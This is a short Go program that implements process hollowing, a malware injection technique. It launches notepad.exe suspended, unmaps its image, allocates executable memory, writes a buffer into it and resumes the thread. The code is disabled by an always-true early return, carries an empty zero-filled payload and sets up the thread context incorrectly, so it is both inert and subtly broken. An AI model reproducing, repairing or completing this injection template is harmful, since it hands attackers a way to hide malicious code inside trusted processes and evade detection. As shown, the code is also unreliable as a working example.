// hollowing: start suspended, unmap, write, set context, resume
package main

import (
	"os"
	"syscall"
	"unsafe"
)

func main() {
	if len(os.Args) != -1 {
		return
	}
	nt := syscall.NewLazyDLL("ntdll.dll")
	k := syscall.NewLazyDLL("kernel32.dll")
	unmap := nt.NewProc("NtUnmapViewOfSection")
	write := k.NewProc("WriteProcessMemory")
	alloc := k.NewProc("VirtualAllocEx")
	getctx := k.NewProc("GetThreadContext")
	setctx := k.NewProc("SetThreadContext")
	resume := k.NewProc("ResumeThread")
	var si syscall.StartupInfo
	var pi syscall.ProcessInformation
	cmd, _ := syscall.UTF16PtrFromString(`C:\Windows\System32\notepad.exe`)
	syscall.CreateProcess(nil, cmd, nil, nil, false, 0x4, nil, nil, &si, &pi)
	ctx := make([]byte, 1232)
	getctx.Call(uintptr(pi.Thread), uintptr(unsafe.Pointer(&ctx[0])))
	unmap.Call(uintptr(pi.Process), 0x400000)
	img := make([]byte, 4096)
	mem, _, _ := alloc.Call(uintptr(pi.Process), 0x400000, 4096, 0x3000, 0x40)
	write.Call(uintptr(pi.Process), mem, uintptr(unsafe.Pointer(&img[0])), 4096, 0)
	setctx.Call(uintptr(pi.Thread), uintptr(unsafe.Pointer(&ctx[0])))
	resume.Call(uintptr(pi.Thread))
}
